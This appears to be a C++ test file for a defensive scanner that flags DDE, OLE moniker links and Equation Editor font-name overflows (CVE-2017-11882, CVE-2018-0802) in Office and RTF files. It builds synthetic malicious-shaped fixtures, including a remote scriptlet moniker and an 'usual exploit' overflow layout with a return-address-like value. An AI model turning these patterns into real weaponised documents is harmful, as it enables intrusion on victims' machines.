         "CLSID 0002CE02-0000-0000-C000-000000000046; Equation Native stream"},
        {"CLSID only", RtfObject("", linkfix::Ole1Embedded("", noClass.Bytes)), "CLSID 0002CE02-0000-0000-C000-000000000046"},
        {"class case ignored",
         RtfObject("{\\*\\objclass eQuAtIoN.3}", linkfix::Ole1Embedded("x", Bytes(8, 0))), "RTF \\objclass Equation.3"},
    };
    for (const Case& c : cases) {
        LinkScan s;
        ScanRtfLinks(View(c.Rtf), "e.rtf", &s);
        // Several clues to one object still make one equation finding, not one per clue.
        ASSERT_EQ(s.Equations.size(), 1u) << c.Name;
        EXPECT_EQ(s.Equations[0].Why, c.Why) << c.Name;
    }
    LinkScan s;
    // Rescanned because the loop's scans go out of scope; the 48-byte name must be flagged.
    ScanRtfLinks(View(cases[0].Rtf), "e.rtf", &s);
    EXPECT_TRUE(s.Equations[0].FontOverflow);
    EXPECT_EQ(s.Equations[0].Cve, "CVE-2017-11882");
}

// ---- Monikers -----------------------------------------------------------------------------

TEST(LinkMonikers, OleStreamsGiveTheirSource) {
    struct Case {
        const char* Name;
        Bytes Stream;
        std::vector<std::string> Expected;
    };
    // Relative and absolute monikers in one stream are reported relative first; a composite
    // reports each part in its own order.
    const std::vector<Case> cases = {
        {"URL", linkfix::OleStream(1, linkfix::UrlMoniker("http://e.example/a.doc")),
         {"URL moniker http://e.example/a.doc"}},
        {"file", linkfix::OleStream(1, linkfix::FileMoniker("\\\\srv\\s\\a.sct")), {R"(file moniker \\srv\s\a.sct)"}},
        {"relative and absolute",
         linkfix::OleStream(9, linkfix::UrlMoniker("http://abs.example/"), linkfix::FileMoniker("rel.xls")),
         {"file moniker rel.xls", "URL moniker http://abs.example/"}},
        {"composite", linkfix::OleStream(1, linkfix::Composite({linkfix::FileMoniker("C:\\a.sct"), linkfix::UrlMoniker("http://c.example/")})),
         {R"(file moniker C:\a.sct)", "URL moniker http://c.example/"}},
        {"embedded object (not linked)", linkfix::OleStream(0, linkfix::UrlMoniker("http://e.example/")), {}},
        {"sizes past the end", [] {
             Bytes b = linkfix::OleStream(1, linkfix::UrlMoniker("http://t.example/"));
             // Overwrites the 32-bit size at offset 24 with 0xFFFFFFF0, which the reader must
             // bound by the data and still find the URL.
             linkfix::Set32(b, 24, 0xFFFFFFF0u);
             return b;
         }(),
         {"URL moniker http://t.example/"}},
    };
    for (const Case& c : cases) {
        LinkScan s;
        FindOleStreamMoniker(View(c.Stream), "ObjectPool/_1/\\1Ole", &s);
        EXPECT_EQ(Said(s), c.Expected) << c.Name;
    }
}

TEST(LinkMonikers, HostileMonikersAreBounded) {
    // A composite nested far deeper than the limit.
    Bytes m = linkfix::UrlMoniker("http://deep.example/");
    // 50 composites deep, past the nesting limit, so the inner URL is dropped rather than read and
    // only the limit flag remains.
    for (int i = 0; i < 50; ++i) m = linkfix::Composite({m});
    LinkScan deep;
    ReadMoniker(View(m), "w", &deep);
    EXPECT_TRUE(deep.Links.empty());
    EXPECT_NE(deep.Limits & kLinkLimitMonikers, 0u);

    // A URL length past the data, and truncated monikers of every kind.
    Bytes url = linkfix::UrlMoniker("http://x.example/");
    // A URL length of 0x7FFFFFFF is clamped to the data, and the URL is still read whole.
    linkfix::Set32(url, 16, 0x7FFFFFFF);
    LinkScan big;
    ReadMoniker(View(url), "w", &big);
    EXPECT_EQ(Said(big), std::vector<std::string>{"URL moniker http://x.example/"});
    for (const Bytes& full : {linkfix::UrlMoniker("http://y.example/"), linkfix::FileMoniker("C:\\f"),
                              linkfix::Composite({linkfix::FileMoniker("C:\\g")})}) {
        // Every prefix of each moniker, the empty one too, must read without fault and give at
        // most one finding.
        for (size_t n = 0; n < full.size(); ++n) {
            LinkScan s;
            ReadMoniker(ByteView{full.data(), n}, "w", &s);
            EXPECT_LE(s.Links.size(), 1u);
        }
    }
}

// ---- Equation Editor ------------------------------------------------------------------------

TEST(LinkEquation, FontNamesAreMeasuredAgainstTheEditorsBuffers) {
    // The 0802 layout: the name ends with 0x25 154 bytes after the MTEF
    // header's first three bytes (two more header bytes, then FULL, FONT,
    // typeface and style before the name).
    Bytes second(154 - 2 - 4 + 1, 'B');
    second.back() = 0x25;
    struct Case {
        const char* Name;
        Bytes Records;
        Bytes FontName;
        bool Overflow;
        const char* Cve;
    };
    // 40 bytes is the largest name that fits and 41 the smallest flagged. The last case puts a run
    // of other records before the font record, which the reader must step over to reach a 100-byte
    // name.
    const std::vector<Case> cases = {
        {"ordinary font", {0x0A}, linkfix::Bytes{'T', 'i', 'm', 'e', 's'}, false, ""},
        {"40 bytes fit", {0x0A, 0x01}, Bytes(40, 'A'), false, ""},
        {"41 bytes overflow", {0x0A, 0x01}, Bytes(41, 'A'), true, "CVE-2017-11882"},
        {"the usual exploit: 44 bytes of command and an address",
         {0x0A},
         [] {
             Bytes b(44, 'c');
             b.insert(b.end(), {0x12, 0x0C, 0x43, 0x00});
             // Dropping the trailing zero keeps the name from ending after 46 bytes, so 44 + 3 =
             // 47 bytes are measured.
             b.pop_back();
             return b;
         }(),
         true, "CVE-2017-11882"},
        {"second overflow layout", {0x0A}, second, true, "CVE-2018-0802"},
        {"after other records",
         {0x09, 0x64, 0x01, 0x00, 0x00, 0x02, 0x80, 0x41, 0x00, 0x83, 0x00, 0x00, 0x01, 0x05, 0x00, 0x00, 0x00, 0x01,
          0x01, 0x00, 0x00},
         Bytes(100, 'Z'), true, "CVE-2017-11882"},
    };
    for (const Case& c : cases) {
        EquationFinding f;
        ReadEquationNative(View(linkfix::EquationNative(c.Records, c.FontName)), &f);
        EXPECT_TRUE(f.FontFound) << c.Name;
        // The builder places the name unchanged, so the measured length must equal the bytes
        // supplied.
        EXPECT_EQ(f.FontNameLength, c.FontName.size()) << c.Name;
        EXPECT_EQ(f.FontOverflow, c.Overflow) << c.Name;
        EXPECT_EQ(f.Cve, c.Cve) << c.Name;
        EXPECT_EQ(f.Problems, 0u) << c.Name;
    }
    EquationFinding f;
    ReadEquationNative(View(linkfix::EquationNative({0x0A}, Bytes{'c', 'm', 'd', 0x01})), &f);
    // Bytes that are not printable appear in FontName as \x escapes, so 0x01 shows as "\x01".
    EXPECT_EQ(f.FontName, "cmd\\x01");
}

TEST(LinkEquation, DamagedStreamsAreSaid) {
    const Bytes good = linkfix::EquationNative({0x0A}, Bytes(60, 'A'));
    EquationFinding shortHeader;
    // 20 bytes are too short for the header, so exactly kEquationHeaderShort is reported.
    ReadEquationNative(ByteView{good.data(), 20}, &shortHeader);
    EXPECT_EQ(shortHeader.Problems, uint32_t{kEquationHeaderShort});

    Bytes v5 = good;
    // Overwriting byte 28 with 5 makes the reader report kEquationNotMtef3 and stop before any
    // font record.
    v5[28] = 5;
    EquationFinding notV3;
    ReadEquationNative(View(v5), &notV3);
    EXPECT_EQ(notV3.Problems, uint32_t{kEquationNotMtef3});
    EXPECT_FALSE(notV3.FontFound);

    // Record 0x0F is not one the reader knows, so it stops there and reports only
    // kEquationRecordsUnread.
    Bytes unknown = linkfix::EquationNative({0x0A, 0x0F}, Bytes(60, 'A'));
    EquationFinding unread;
    ReadEquationNative(View(unknown), &unread);
    EXPECT_EQ(unread.Problems, uint32_t{kEquationRecordsUnread});

    // The name runs to the end of the data: measured to there, said short.
    const Bytes open = linkfix::EquationNative({0x0A}, Bytes(60, 'A'), false);
    Bytes claimsMore = open;
    // The size at offset 8 claims 100,000 bytes; the name is measured only to the real end, 60
    // bytes, which is still past 40 and so an overflow, with kEquationMtefShort raised as well.
    linkfix::Set32(claimsMore, 8, 100000);
    EquationFinding cut;
    ReadEquationNative(View(claimsMore), &cut);
    EXPECT_EQ(cut.FontNameLength, 60u);
    EXPECT_TRUE(cut.FontOverflow);
    EXPECT_NE(cut.Problems & kEquationMtefShort, 0u);

    // Every prefix reads without fault.
    for (size_t n = 0; n <= good.size(); ++n) {
        EquationFinding any;
        ReadEquationNative(ByteView{good.data(), n}, &any);
    }
}

TEST(LinkEquation, CompoundFilesNameTheirEquationObjects) {
    const Bytes native = linkfix::EquationNative({0x0A}, Bytes(12, 'A'));
    // After 28 zero bytes come length-prefixed strings: the user type with its terminating zero, a
    // zero length, then 11 for "Equation.3" (10 characters) and its zero.
    Bytes compObj(28, 0);
    const std::string userType = "Microsoft Equation 3.0";
    linkfix::Put32(compObj, static_cast<uint32_t>(userType.size() + 1));
    linkfix::Append(compObj, userType);
    compObj.push_back(0);
    linkfix::Put32(compObj, 0);
    linkfix::Put32(compObj, 11);
    linkfix::Append(compObj, "Equation.3");
    compObj.push_back(0);
    const cfbfix::Image img =
        StorageImage({{u"\x01" u"CompObj", compObj}, {u"Equation Native", native}}, linkfix::kEquationClsid);
    CfbFile file;
    ASSERT_EQ(OpenCfb(View(img.Bytes), &file), CfbOpenError::None);
    uint8_t clsid[16];
    ASSERT_TRUE(CfbEntryClsid(file, 0, clsid));
    EXPECT_TRUE(IsEquationClsid(clsid));
    LinkScan s;
    // Why joins the CLSID, the ProgID read from the CompObj stream and the native stream, in that
    // order; Where is the given name plus "/Equation Native".
    InspectOleStorage(file, kCfbRootId, "obj.bin", &s);
    ASSERT_EQ(s.Equations.size(), 1u);
    EXPECT_EQ(s.Equations[0].Why, "CLSID 0002CE02-0000-0000-C000-000000000046; ProgID Equation.3; Equation Native stream");
    EXPECT_EQ(s.Equations[0].Where, "obj.bin/Equation Native");
    EXPECT_FALSE(s.Equations[0].FontOverflow);

    LinkScan bytes;
    // From raw bytes the object is opened and inspected in one step, giving the same single
    // finding.
    InspectOleObjectBytes(View(img.Bytes), "oleObject1.bin", &bytes);
    EXPECT_EQ(bytes.Equations.size(), 1u);

    // ProgIDs match without regard to case, and only the exact name: "Equation.30" and other
    // equation classes are rejected.
    EXPECT_TRUE(IsEquationProgId("EQUATION.3"));
    EXPECT_TRUE(IsEquationProgId("Equation.3\0"));
    EXPECT_FALSE(IsEquationProgId("Equation.DSMT4"));
    EXPECT_FALSE(IsEquationProgId("Equation.30"));
}

// ---- Corpus -----------------------------------------------------------------------------------

const fs::path kCorpus = fs::path(TVQ_SHARED_DIR) / "corpus";

// Reads the whole file as bytes; a file that cannot be opened gives an empty vector.
Bytes ReadFile(const fs::path& p) {
    std::ifstream in(p, std::ios::binary);
    return Bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}

// Every file of the corpus read with the tool's own readers: compound files,
// packages and RTF.
LinkScan ScanFile(const Bytes& bytes, const std::string& name) {
    LinkScan s;
    const ByteView v = View(bytes);
    // RTF is tried first; a true return means the data was taken as RTF and its scan is final.
    if (ScanRtfLinks(v, name, &s)) return s;
    if (bytes.size() >= 8 && std::memcmp(bytes.data(), kCompoundSignature, 8) == 0) {
        CfbFile file;
        // A compound file that fails to open returns an empty scan and is never tried as a
        // package.
        if (OpenCfb(v, &file) == CfbOpenError::None) ScanCompoundFileLinks(file, name, &s);
        return s;
    }
    // Anything else is tried as a package; its result is not checked, so unreadable files simply
    // add no findings.
    ScanPackageLinks(v, name, &s);
    return s;
}

// The corpus carries no DDE field, remote template or OLE link: across its
// 1,400 files (Word, Excel, PowerPoint, other compound files, packages) the
// readers must say none, while still reading the fields and objects that
// are there: 144 outside hyperlink fields in 28 Word documents (headers
// included, Word 6/95 documents too), one INCLUDEPICTURE from the web, and
// 32 Equation Editor objects in five files, none with an overflow sign.
TEST(LinkCorpus, TheCorpusGivesThePinnedFindings) {
    // With no manifest the test is skipped rather than failed, so builds without the corpus still
    // pass.
    if (!fs::exists(kCorpus / "manifest.tsv")) GTEST_SKIP() << "no corpus at " << kCorpus;
    std::map<std::string, std::map<std::string, int>> byKind;  // kind word -> file -> findings
    std::map<std::string, int> equations;                      // file -> Equation Editor objects
    std::vector<std::string> include;
    size_t files = 0;
    int overflows = 0, nativeRead = 0;
    for (const auto& e : fs::recursive_directory_iterator(kCorpus)) {
        if (!e.is_regular_file()) continue;
        const std::string rel = fs::relative(e.path(), kCorpus).string();
        // Files under reference/ and the .tsv and .md files are not part of the scanned set.
        if (rel.rfind("reference/", 0) == 0 || e.path().extension() == ".tsv" || e.path().extension() == ".md") continue;
        ++files;
        const LinkScan s = ScanFile(ReadFile(e.path()), rel);
        for (const ExternalLink& l : s.Links) {
            ++byKind[LinkKindWord(l.Kind)][rel];
            // Include findings are collected with their targets so the single expected one can be
            // matched exactly.
            if (l.Kind == LinkKind::IncludeField) include.push_back(rel + " " + l.Target);
        }
        for (const EquationFinding& q : s.Equations) {
            ++equations[rel];
            overflows += q.FontOverflow ? 1 : 0;
            nativeRead += q.NativeRead ? 1 : 0;
        }
    }
    // A lower bound on the file count, so a shrunk or partly missing corpus fails here instead of
    // passing with fewer findings.
    EXPECT_GT(files, 1390u);
    std::set<std::string> kinds;
    for (const auto& [kind, perFile] : byKind) kinds.insert(kind);
    // Only these three kind words may appear; any DDE, template or OLE link finding would add a
    // word and fail the comparison.
    EXPECT_EQ(kinds, (std::set<std::string>{"hyperlink field", "hyperlink", "include field"}));
    EXPECT_EQ(include, std::vector<std::string>{
                           "doc/TestChineseProperties.doc http://hk.yimg.com/i/hk/adv/compaq/powrdbyhp_blu_84x28_yahoo.gif"});
    int hyperlinkFields = 0;
    for (const auto& [file, n] : byKind["hyperlink field"]) hyperlinkFields += n;
    // 144 findings in total, spread over exactly 28 files.
    EXPECT_EQ(hyperlinkFields, 144);
    EXPECT_EQ(byKind["hyperlink field"].size(), 28u);
    EXPECT_EQ(byKind["hyperlink field"]["doc/Bug50936_2.doc"], 44);
    EXPECT_EQ(byKind["hyperlink field"]["doc/testWORD_header_hyperlink.doc"], 1);
    EXPECT_EQ(byKind["hyperlink"], (std::map<std::string, int>{{"ooxml/testVarious.xlsb", 2}}));
    // The pinned counts sum to 32 (2 + 2 + 25 + 1 + 2), the number of equation objects the corpus
    // holds.
    EXPECT_EQ(equations, (std::map<std::string, int>{
                             {"damaged/clusterfuzz-testcase-minimized-POIHSSFFuzzer-5816431116615680.xls", 2},
                             {"doc/20-Force-on-a-current-S00.doc", 2},
                             {"doc/Bug50936_1.doc", 25},
                             {"doc/testMSEquation-govdocs-863534.doc", 1},
                             {"xls/60460.xls", 2},
                         }));
    // The native stream was read for 26 of the 32 objects, and none of them was flagged as an
    // overflow.
    EXPECT_EQ(nativeRead, 26);
    EXPECT_EQ(overflows, 0);
}

}  // namespace
